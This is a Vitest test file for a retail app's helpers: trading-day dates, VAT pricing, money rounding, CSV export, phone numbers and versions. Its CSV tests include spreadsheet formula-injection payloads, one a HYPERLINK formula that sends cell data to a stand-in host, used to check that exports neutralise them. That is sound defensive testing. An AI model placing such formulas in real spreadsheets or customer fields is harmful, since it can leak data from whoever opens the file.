import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { noteBackendTime } from './backendClock'
import { clockTime, onShopClock } from './clockTime'
import { parseCsv, toCsv } from './csv'
import { formatMoney, roundCents } from './money'
import { isE164Phone, localPhoneDigits, normalizePhoneE164 } from './phone'
import { isOwnPrice, listingPrice, marginsOf, resolveRetailPrice, withoutVat } from './prices'
import { sha256Hex, stableStringify } from './stableJson'
import {
  addDays,
  endOfTradingDayIso,
  getClosureBoundaryIso,
  isBackDated,
  isFutureTradingDay,
  quickPickDays,
  safeTradingDate,
  sastDateString,
  startOfTradingDayIso,
} from './tradingDay'
import { compareVersions } from './versions'
import { TimeoutError, withTimeout } from './withTimeout'
import { typedCells } from './workbook'

describe('trading day', () => {
  beforeEach(() => vi.useFakeTimers({ now: Date.parse('2024-03-01T12:00:00Z') }))
  afterEach(() => vi.useRealTimers())

  it('changes at 22:00 UTC and covers the day to its last millisecond', () => {
    expect(sastDateString('2024-03-01T21:59:59.999Z')).toBe('2024-03-01')
    expect(sastDateString('2024-03-01T22:00:00.000Z')).toBe('2024-03-02')
    expect(startOfTradingDayIso('2024-03-01')).toBe('2024-02-29T22:00:00.000Z')
    expect(endOfTradingDayIso('2024-03-01')).toBe('2024-03-01T21:59:59.999Z')
    expect(addDays('2024-12-31', 1)).toBe('2025-01-01')
    expect(addDays('2024-03-01', -1)).toBe('2024-02-29')
    expect([isBackDated('2024-03-01'), isFutureTradingDay('2024-03-01')]).toEqual([false, false])
    expect(quickPickDays(3).map((day) => [day.date, day.relative])).toEqual([
      ['2024-03-01', 'Today'],
      ['2024-02-29', 'Yesterday'],
      ['2024-02-28', '2 days ago'],
    ])
  })

  it("is the backend's on a device whose clock is a day behind", () => {
    noteBackendTime('2024-03-02T12:00:00Z', Date.now())
    expect([sastDateString(), quickPickDays(1)[0]!.date]).toEqual(['2024-03-02', '2024-03-02'])
    expect([isBackDated('2024-03-01'), isFutureTradingDay('2024-03-02')]).toEqual([true, false])
    localStorage.clear()
  })

  it('is what the clock in the shop says, in whatever zone the device takes itself to be', () => {
    const night = onShopClock('2024-02-29T22:20:00Z')
    expect([night.getMonth() + 1, night.getDate(), clockTime('2024-02-29T22:20:00Z')]).toEqual([
      3,
      1,
      '00:20',
    ])
  })

  it('refuses what is no date and files damaged time stamps under today', () => {
    for (const wrong of ['2024-02-30', '2024-03-01T10:00:00Z', '']) {
      expect(() => startOfTradingDayIso(wrong)).toThrow(RangeError)
    }
    expect(() => sastDateString('soon')).toThrow(RangeError)
    expect(['soon', '', null, undefined].map(safeTradingDate)).toEqual(Array(4).fill('2024-03-01'))
  })

  it('ends a closure at its close, but never after its own day', () => {
    const boundary = (trading_date: string | null, closed_at: string | null) =>
      getClosureBoundaryIso({ trading_date, closed_at })
    expect(boundary('2024-03-01', '2024-03-01T18:30:00+00:00')).toBe('2024-03-01T18:30:00+00:00')
    expect(boundary('2024-03-01', '2024-03-02T06:00:00Z')).toBe('2024-03-01T21:59:59.999Z')
    expect(boundary('2024-03-01T00:00:00', null)).toBe('2024-03-01T21:59:59.999Z')
    expect(boundary(null, '2024-03-02T06:00:00Z')).toBe('2024-03-02T06:00:00Z')
    expect([boundary(null, null), getClosureBoundaryIso(undefined)]).toEqual([null, null])
  })
})

describe('withTimeout', () => {
  it('passes on the value or the error, and gives up with its label', async () => {
    const refusal = new Error('refused')
    await expect(withTimeout(7, 50)).resolves.toBe(7)
    await expect(withTimeout(Promise.reject(refusal), 50)).rejects.toBe(refusal)
    const late = withTimeout(new Promise(() => {}), 5, 'closure insert')
    await expect(late).rejects.toEqual(new TimeoutError('closure insert', 5))
    await expect(late).rejects.toThrow('Timed out after 5ms: closure insert')
  })
})

describe('money and prices', () => {
  it.each([
    [1.005, 1],
    [13.125, 13.13],
    [-13.125, -13.13],
    [2.675, 2.67],
    [0.1 + 0.2, 0.3],
    [-0.001, 0],
  ])('rounds %d to %d', (amount, cents) => {
    expect(roundCents(amount)).toBe(cents)
  })

  it('writes amounts as the screens want them', () => {
    expect(formatMoney(1234.5)).toBe('R1234.50')
    expect(formatMoney('x', { prefix: 'R ' })).toBe('R 0.00')
    expect(formatMoney(-0.004)).toBe('R0.00')
    expect(formatMoney(1234567.5, { grouped: true }).replace(/\s/g, ' ')).toMatch(/^R1 234 567[.,]50$/)
  })

  it.each([
    ['the branch has its own price', { retail_incl: 0, base_price: 100, vat_type: 'standard' }, 115, 115],
    ['the listing repeats the price without VAT', { base_price: 100, vat_type: 'standard' }, 100, 115],
    ['zero-rated, written carelessly', { base_price: 50, vat_type: 'Zero_Rated ' }, null, 50],
    ['head office set a price for the branch', { retail_incl: 114.99, base_price: 99.99 }, 99, 99],
    ['the listing repeats the retail price', { retail_incl: 114.99, base_price: 99.99 }, 115, 114.99],
    ['nothing but a listing', {}, '12.50', 12.5],
    ['no price at all', {}, null, 0],
  ])('asks the right price when %s', (_, product, branchPrice, price) => {
    expect(resolveRetailPrice(product, branchPrice)).toBe(price)
  })

  it.each([
    // Out of the price without VAT would come 45.51, 0.49 and 10.01.
    ['as typed', { retail_incl: 45.5, base_price: 39.57 }, 45.5],
    ['as typed, below a rand', { retail_incl: 0.5, base_price: 0.43 }, 0.5],
    ['as typed, more exactly without VAT', { retail_incl: 10, base_price: 8.6957 }, 10],
    ['zero-rated', { retail_incl: 12, base_price: 12, vat_type: 'zero' }, 12],
    ['with a price without VAT set by hand', { retail_incl: 30, base_price: 20 }, 23],
    ['free by hand', { retail_incl: 30, base_price: 0 }, 0],
    ['without VAT alone', { retail_incl: null, base_price: 8.7 }, 10],
    ['with VAT alone', { retail_incl: 9.99 }, 9.99],
  ])('lists a product %s', (_, product, price) => {
    expect(listingPrice(product)).toBe(price)
    expect(isOwnPrice(product, price)).toBe(false)
    if (price > 0) expect(resolveRetailPrice(product, price)).toBe(price)
  })

  it('knows a branch’s own price from one that looks like the product’s', () => {
    const product = { retail_incl: 115, base_price: 100 }
    expect([115, 115.01, 100, null, 0, 110].map((price) => isOwnPrice(product, price))).toEqual([
      ...[false, false, false, false, false],
      true,
    ])
  })

  it('works out margins with the VAT of the product', () => {
    const percents = (vatType: string) => {
      const { grossProfit, markup } = marginsOf(20, 45.5, vatType)
      return [grossProfit.toFixed(1), markup.toFixed(1)]
    }
    expect(percents('standard')).toEqual(['49.5', '97.8'])
    expect(percents('zero')).toEqual(['56.0', '127.5'])
    expect(marginsOf(20, 0, 'standard')).toMatchObject({ sellExcl: 0, profit: 0, grossProfit: 0 })
  })

  it('takes VAT out by its type', () => {
    expect(withoutVat(114.99, 'standard')).toBe(99.99)
    expect(withoutVat(114.99, 'exempt')).toBe(114.99)
  })
})

describe('CSV', () => {
  it('reads back what it wrote, quotes, line breaks and commas included', () => {
    const rows = [
      ['Name', 'Price'],
      ['Boerewors "Karoo", 500 g', 89.9],
      ['Two\nlines', null],
    ]
    const file = toCsv(rows)
    expect(file).toBe('\uFEFFName,Price\r\n"Boerewors ""Karoo"", 500 g",89.9\r\n"Two\nlines",')
    expect(parseCsv(file).rows).toEqual([
      { Name: 'Boerewors "Karoo", 500 g', Price: '89.9' },
      { Name: 'Two\nlines', Price: '' },
    ])
    expect(toCsv([['a', 'b']], { byteOrderMark: false, quotes: [false, true] })).toBe('a,"b"')
  })

  it('hands no spreadsheet a formula that a customer has typed as his name', () => {
    const rows = [
      ['Name'],
      ['=HYPERLINK("http://x.example?"&A1)'],
      ['@SUM(1)'],
      ['-cmd'],
      ['+27 82 555-0101'],
      [-12.5],
    ]
    const file = toCsv(rows, { byteOrderMark: false, lineEnd: '\n' })
    expect(file.split('\n').slice(1)).toEqual([
      `"'=HYPERLINK(""http://x.example?""&A1)"`,
      "'@SUM(1)",
      "'-cmd",
      '+27 82 555-0101',
      '-12.5',
    ])
    expect(parseCsv(file).rows.map(({ Name }) => Name)).toEqual(rows.slice(1).map(([name]) => String(name)))
  })

  it('hands none to a spreadsheet that splits elsewhere', () => {
    const names = ['x;=cmd', 'x;"=cmd', 'x\t@SUM(1)', 'x\n-cmd', '011 555 0101;+27 82 555 0101', 'a,-b']
    const file = toCsv([['Id', 'Name'], ...names.map((name) => [1, name])])
    for (const cell of file.split(/[;\t\r\n]/)) expect(cell).not.toMatch(/^(""|")?([=@]|-cmd)/)
    expect(file).toContain('"a,-b"')
    expect(parseCsv(file).rows.map(({ Name }) => Name)).toEqual(names)
    expect(toCsv([['a,=cmd']], { separator: ';' })).toContain("a,'=cmd")
  })

  it('gives a workbook amounts that add up, and codes as they are', () => {
    const rows = [
      ['Name', 'Code', 'Amount'],
      ['=1+1', '0012', 129.9],
      ['Tea, black', '6001234567890', -5],
    ]
    expect(typedCells(toCsv(rows))).toEqual(rows)
    expect(typedCells('1234.50')).toEqual([[{ t: 'n', v: 1234.5, z: '0.00' }]])
  })

  it('reads semicolons and refuses a file whose quotes never close', () => {
    // More commas than semicolons, both kinds of line ends, and a blank line that counts.
    const file = 'name;price;cost\r\n"Tea, black, loose";12,50;10,00\n\r\nMilk, fresh;1,00;0,50\r\n\r\n'
    expect(parseCsv(file)).toEqual({
      headers: ['name', 'price', 'cost'],
      rows: [
        { name: 'Tea, black, loose', price: '12,50', cost: '10,00' },
        { name: '', price: '', cost: '' },
        { name: 'Milk, fresh', price: '1,00', cost: '0,50' },
      ],
      separator: ';',
      headerRow: 1,
    })
    expect(() => parseCsv('sku,name\n1,"Milk')).toThrow(/Line \d/)
  })
})

describe('texts', () => {
  it('gives one fingerprint to one content', async () => {
    const sale = { b: [1, null, { d: 1, c: 'é' }], a: undefined }
    expect(stableStringify(sale)).toBe('{"a":undefined,"b":[1,null,{"c":"é","d":1}]}')
    expect(stableStringify({ a: null })).not.toBe(stableStringify({ a: undefined }))
    expect(await sha256Hex('abc')).toBe('ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad')
  })

  it.each([
    ['079 123-4567', '+27791234567'],
    ['27791234567', '+27791234567'],
    ['791234567', '+27791234567'],
    ['+44 20 7946 0958', '+442079460958'],
    ['12345', '12345'],
    [null, ''],
  ])('writes the phone number %s as %s', (typed, normal) => {
    expect(normalizePhoneE164(typed)).toBe(normal)
    expect(isE164Phone(normal)).toBe(normal.startsWith('+'))
  })

  it.each([
    ['+27 82 123 4567', '0821234567'],
    ['0027 82 123 4567', '0821234567'],
    ['27821234567', '0821234567'],
    ['+27 (0)82 123-4567', '0821234567'],
    ['(082) 123-4567', '0821234567'],
    ['082 123 45678', '08212345678'],
    ['27 82 123', '2782123'],
  ])('keeps of %s the digits %s', (typed, kept) => {
    expect(localPhoneDigits(typed)).toBe(kept)
  })

  it('orders versions by number, not by text', () => {
    expect(compareVersions('1.0.99', '1.0.145')).toBe(-1)
    expect(compareVersions('1.0', '1.0.0')).toBe(0)
    expect(compareVersions('2-beta', null)).toBe(1)
  })
})
